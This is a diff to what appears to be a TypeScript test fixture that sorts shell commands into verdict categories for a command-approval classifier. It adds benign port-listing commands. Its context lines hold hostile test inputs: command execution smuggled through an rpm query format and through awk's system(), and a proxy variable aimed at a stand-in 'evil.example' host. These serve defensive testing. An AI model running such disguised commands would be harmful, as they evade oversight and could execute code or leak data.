@@ -43,6 +43,7 @@ const verdicts: Record<string, string> = {
     echo | openssl s_client -connect localhost:443 2>/dev/null | openssl x509 -noout -dates
     ip -br a && ss -tlnp 'sport = :443'
     sudo iptables -L -n
+    sudo lsof -i :8080
     docker inspect -f '{{.State.Status}}' web
     docker inspect -f '{{.Name}} {{.RestartCount}}' $(docker ps -aq)
     tar -tzf /var/backups/etc.tar.gz | head
@@ -230,7 +231,8 @@ const verdicts: Record<string, string> = {
     x=$(cat /etc/hosts); echo $x
     nice "-n 5" touch ls
     rpm -q --qf '%{summary:expand}' x
-    rpm -qf '%(touch x)'`,
+    rpm -qf '%(touch x)'
+    netstat -t`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -366,6 +368,7 @@ const verdicts: Record<string, string> = {
     arp 5ec2e7.abc.de
     lsof -i :40001,40007
     lsof -i :40007
+    ${'lsof -i :80; lsof -i :22; '.repeat(9)}
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
